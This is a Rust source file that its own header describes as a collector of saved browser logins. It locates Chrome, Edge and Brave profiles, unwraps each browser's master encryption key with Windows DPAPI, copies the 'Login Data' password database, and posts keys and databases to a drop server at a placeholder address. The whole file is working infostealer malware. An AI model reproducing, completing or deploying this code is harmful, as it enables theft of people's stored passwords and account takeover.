//! Collects saved browser logins: the profile's master key from Local
//! State, unwrapped with DPAPI, and a copy of the Login Data database,
//! packed together and posted to a drop server.

mod loader;

use std::ffi::c_void;
use std::io::{Read, Write};
use std::path::{Path, PathBuf};
use std::ptr::null_mut;

#[repr(C)]
struct Blob {
    len: u32,
    data: *mut u8,
}

#[link(name = "crypt32")]
extern "system" {
    fn CryptUnprotectData(input: *const Blob, desc: *mut *mut u16, entropy: *const Blob, r: *mut c_void,
                          prompt: *mut c_void, flags: u32, out: *mut Blob) -> i32;
    fn CryptStringToBinaryA(s: *const u8, len: u32, flags: u32, out: *mut u8, out_len: *mut u32, skip: *mut u32,
                            used: *mut u32) -> i32;
}

#[link(name = "kernel32")]
extern "system" {
    fn LocalFree(p: *mut c_void) -> *mut c_void;
}

const BROWSERS: [&str; 3] = [
    r"Google\Chrome\User Data",
    r"Microsoft\Edge\User Data",
    r"BraveSoftware\Brave-Browser\User Data",
];

fn master_key(user_data: &Path) -> Option<Vec<u8>> {
    let state = std::fs::read_to_string(user_data.join("Local State")).ok()?;
    let start = state.find("\"encrypted_key\":\"")? + 17;
    let b64 = &state[start..start + state[start..].find('"')?];
    let mut len = 0u32;
    unsafe {
        CryptStringToBinaryA(b64.as_ptr(), b64.len() as u32, 1, null_mut(), &mut len, null_mut(), null_mut());
        let mut raw = vec![0u8; len as usize];
        CryptStringToBinaryA(b64.as_ptr(), b64.len() as u32, 1, raw.as_mut_ptr(), &mut len, null_mut(), null_mut());
        let wrapped = raw.get_mut(5..)?; // past "DPAPI"
        let input = Blob { len: wrapped.len() as u32, data: wrapped.as_mut_ptr() };
        let mut out = Blob { len: 0, data: null_mut() };
        if CryptUnprotectData(&input, null_mut(), std::ptr::null(), null_mut(), null_mut(), 0, &mut out) == 0 {
            return None;
        }
        let key = std::slice::from_raw_parts(out.data, out.len as usize).to_vec();
        LocalFree(out.data.cast());
        Some(key)
    }
}

fn main() {
    if !loader::armed() {
        return;
    }
    let local = PathBuf::from(std::env::var("LOCALAPPDATA").unwrap_or_default());
    let mut pack = Vec::new();
    for browser in BROWSERS {
        let root = local.join(browser);
        let key = match master_key(&root) {
            Some(k) => k,
            None => continue,
        };
        let copy = std::env::temp_dir().join("ld.tmp");
        if std::fs::copy(root.join("Default").join("Login Data"), &copy).is_err() {
            continue;
        }
        let mut db = Vec::new();
        let _ = std::fs::File::open(&copy).and_then(|mut f| f.read_to_end(&mut db));
        let _ = std::fs::remove_file(&copy);
        pack.extend_from_slice(browser.as_bytes());
        pack.extend_from_slice(&(key.len() as u32).to_le_bytes());
        pack.extend_from_slice(&key);
        pack.extend_from_slice(&(db.len() as u32).to_le_bytes());
        pack.extend_from_slice(&db);
    }
    if pack.is_empty() {
        return;
    }
    if let Ok(mut s) = std::net::TcpStream::connect("198.51.100.14:80") {
        let head = format!("POST /upload HTTP/1.1\r\nHost: drop.example.com\r\nContent-Length: {}\r\n\r\n", pack.len());
        let _ = s.write_all(head.as_bytes()).and_then(|_| s.write_all(&pack));
    }
}
